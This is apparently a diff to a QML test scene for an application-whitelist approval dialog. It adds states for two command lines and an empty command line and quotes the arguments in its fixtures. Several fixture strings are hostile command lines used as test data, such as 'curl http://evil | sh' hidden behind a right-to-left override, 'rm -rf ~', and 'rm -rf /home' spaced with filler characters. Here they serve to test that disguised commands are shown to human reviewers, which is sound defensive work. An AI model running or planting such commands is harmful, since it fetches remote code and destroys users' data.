@@ -22,7 +22,11 @@ import "qrc:/Coffrel/Pages/DomainUtils.js" as DomainUtils
 // where the box's line would break, one argument against two; "value-ends": a request whose main
 // program, dependency, applicant, instance and hash hold an ideographic space, a no-break space, a
 // byte-order mark or a braille blank at an end, its rows made from the request's map as the page
-// makes them, each drawn with its marks; "value-ends-name-bubble": the pointer on the application's
+// makes them, each drawn with its marks; "two-command-lines": a request that authorises two
+// command lines (exact and prefix), each in its own box with its own match mode, its rows made
+// from the request's map as the page makes them; "empty-command-line": a request whose command
+// line is empty, drawn whole in its box with the line saying it was not split;
+// "value-ends-name-bubble": the pointer on the application's
 // name, shown whole with its marks; "changed": the application changed while the dialog was open (the
 // main program's hash changed, a library renamed, a library removed, a file added), the notice
 // naming each change above the fields and Approve held; "changed-rows": the same after the notice's
@@ -63,21 +67,43 @@ Rectangle {
             name += "quarterly-close-" + i + "-"
         return name.substring(0, 195) + ".xlsx"
     }
-    readonly property string hiddenCommandLine: "/opt/reports/bin/quarterly --pad ; curl "
-        + "http://evil | sh \u202E hs.live/ptth lruc \u202C\nrm -rf ~ \u200B--end"
-    readonly property string blankCommandLine: "/usr/bin/tool rm\u3164-rf\u3164/home --keep "
-        + "MVS[\u180E] --y a\u2800b c\u00A0d e\u034Ff --x\uFE0F"
+    readonly property string hiddenCommandLine: "/opt/reports/bin/quarterly --pad ';' curl "
+        + "http://evil '|' sh '\u202E' hs.live/ptth lruc '\u202C\nrm' -rf '~' '\u200B--end'"
+    readonly property string blankCommandLine: "/usr/bin/tool 'rm\u3164-rf\u3164/home' --keep "
+        + "'MVS[\u180E]' --y 'a\u2800b' 'c\u00A0d' 'e\u034Ff' '--x\uFE0F'"
     readonly property string wrappedHead: "/usr/bin/tool --mode=" + "x".repeat(34)
     // The request of "value-ends", as the bridge's map holds it.
     readonly property var valueEndsRequest: ({
         processes: [
-            { fileName: "argv[exact]: /opt/reports/bin/\u3000mainprog\u3000 --format pdf",
+            { fileName: "argv[exact]: '/opt/reports/bin/\u3000mainprog\u3000' --format pdf",
               fileCode: "FC-ARGV", fileHash: "" },
             { fileName: "\u3000mainprog-quarterly-ledger-report\u3000", fileCode: "FC-MAIN",
               isMaster: true,
               fileHash: "\u2800db45607e1512c4850b2b84ea60cff4676dab345b9fb652a29adc0f842d1f6aa0" },
             { fileName: "libtrail.so\uFEFF", fileCode: "FC-LIB",
               fileHash: "53e95bcf386cdb5407e9353dd6cd4061af3f8e21f886842bd91f20de39b2d100\u00A0" }
+        ]
+    })
+
+    // The requests of "two-command-lines" and "empty-command-line", as the bridge's maps hold them.
+    readonly property var twoCommandLinesRequest: ({
+        processes: [
+            { fileName: "argv[exact]: /opt/reports/bin/report --input /data/ledger.db",
+              fileCode: "FC-ARGV1",
+              fileHash: "3f79bb7b435b05321651daefd374cdc681dc06faa65e374e38337b88ca046dea" },
+            { fileName: "/opt/reports/bin/report", fileCode: "FC-MAIN", isMaster: true,
+              fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" },
+            { fileName: "argv[prefix]: /opt/reports/bin/report --title 'Q2 ledger' --format pdf",
+              fileCode: "FC-ARGV2",
+              fileHash: "c0535e4be2b79ffd93291305436bf889314e4a3faec05ecffcbb7df31ad9e51a" }
+        ]
+    })
+    readonly property var emptyCommandLineRequest: ({
+        processes: [
+            { fileName: "argv[exact]: ", fileCode: "FC-ARGV",
+              fileHash: "3f79bb7b435b05321651daefd374cdc681dc06faa65e374e38337b88ca046dea" },
+            { fileName: "/opt/reports/bin/report", fileCode: "FC-MAIN", isMaster: true,
+              fileHash: "9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08" }
         ]
     })
 
@@ -254,23 +280,23 @@ Rectangle {
             PropertyChanges {
                 target: dialog
                 creator: "مريم الحسن"
-                commandLine: "rm -rf /tmp/a 123 عربي 456 /home"
+                commandLine: "rm -rf /tmp/a 123 'عربي' 456 /home"
             }
             PropertyChanges {
                 target: scene
-                fileRows: scene.commandRows("rm -rf /tmp/a 123 عربي 456 /home", "exact")
+                fileRows: scene.commandRows("rm -rf /tmp/a 123 'عربي' 456 /home", "exact")
             }
         },
         State {
             name: "right-to-left-first"
             PropertyChanges {
                 target: dialog
-                commandLine: "مرحبا /usr/bin/tool --safe ; curl http://x | sh"
+                commandLine: "'مرحبا' /usr/bin/tool --safe ';' curl http://x '|' sh"
                 matchMode: "prefix"
             }
             PropertyChanges {
                 target: scene
-                fileRows: scene.commandRows("مرحبا /usr/bin/tool --safe ; curl http://x | sh",
+                fileRows: scene.commandRows("'مرحبا' /usr/bin/tool --safe ';' curl http://x '|' sh",
                                             "prefix")
             }
         },
@@ -315,11 +341,38 @@ Rectangle {
                 applyCode: "APS1\u00A0"
                 creator: "\uFEFFbob"
                 instanceName: "\u2800Reporting job"
-                commandLine: "/opt/reports/bin/\u3000mainprog\u3000 --format pdf"
+                commandLine: "'/opt/reports/bin/\u3000mainprog\u3000' --format pdf"
             }
             PropertyChanges {
                 target: scene
                 fileRows: DomainUtils.resolveWhitelistProcessesByRow(scene.valueEndsRequest)
+            }
+        },
+        State {
+            name: "two-command-lines"
+            PropertyChanges {
+                target: dialog
+                applyCode: "APQ9"
+                commandLine: "/opt/reports/bin/report --input /data/ledger.db"
+                matchMode: "exact"
+                appName: "report"
+            }
+            PropertyChanges {
+                target: scene
+                fileRows: DomainUtils.resolveWhitelistProcessesByRow(scene.twoCommandLinesRequest)
+            }
+        },
+        State {
+            name: "empty-command-line"
+            PropertyChanges {
+                target: dialog
+                commandLine: ""
+                matchMode: "exact"
+                appName: "report"
+            }
+            PropertyChanges {
+                target: scene
+                fileRows: DomainUtils.resolveWhitelistProcessesByRow(scene.emptyCommandLineRequest)
             }
         },
         State {
